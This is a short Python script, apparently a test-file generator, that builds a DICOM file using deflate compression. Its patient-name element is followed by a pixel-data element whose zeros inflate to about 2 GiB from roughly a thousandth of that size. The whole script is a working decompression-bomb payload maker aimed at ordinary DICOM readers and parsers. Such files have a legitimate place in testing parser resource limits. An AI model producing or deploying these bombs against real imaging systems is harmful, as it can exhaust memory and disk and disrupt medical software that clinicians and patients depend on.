#!/usr/bin/env python3
"""Writes a Deflated Explicit VR Little Endian file whose data set inflates to SIZE bytes (default
2 GiB) from about a thousandth of that: a patient name, then an OB element declaring the rest,
all zeros. Made with zlib's raw deflate. Usage: make_inflate_bomb.py OUT [SIZE]"""
import struct
import sys
import zlib


def element(group, number, vr, value):
    return struct.pack("<HH2sH", group, number, vr, len(value)) + value


out, size = sys.argv[1], int(sys.argv[2]) if len(sys.argv) > 2 else 2 << 30
syntax = b"1.2.840.10008.1.2.1.99\0"
meta = element(2, 0x10, b"UI", syntax)
head = b"\0" * 128 + b"DICM" + element(2, 0, b"UL", struct.pack("<I", len(meta))) + meta
data_set = element(0x10, 0x10, b"PN", b"Bomb^Inflate") + struct.pack("<HH2sHI", 0x7FE0, 0x10, b"OB", 0, 0xFFFFFFF0)
deflate = zlib.compressobj(9, zlib.DEFLATED, -15)
with open(out, "wb") as f:
    f.write(head + deflate.compress(data_set))
    zeros = bytes(1 << 20)
    for _ in range((size - len(data_set)) >> 20):
        f.write(deflate.compress(zeros))
    f.write(deflate.flush())
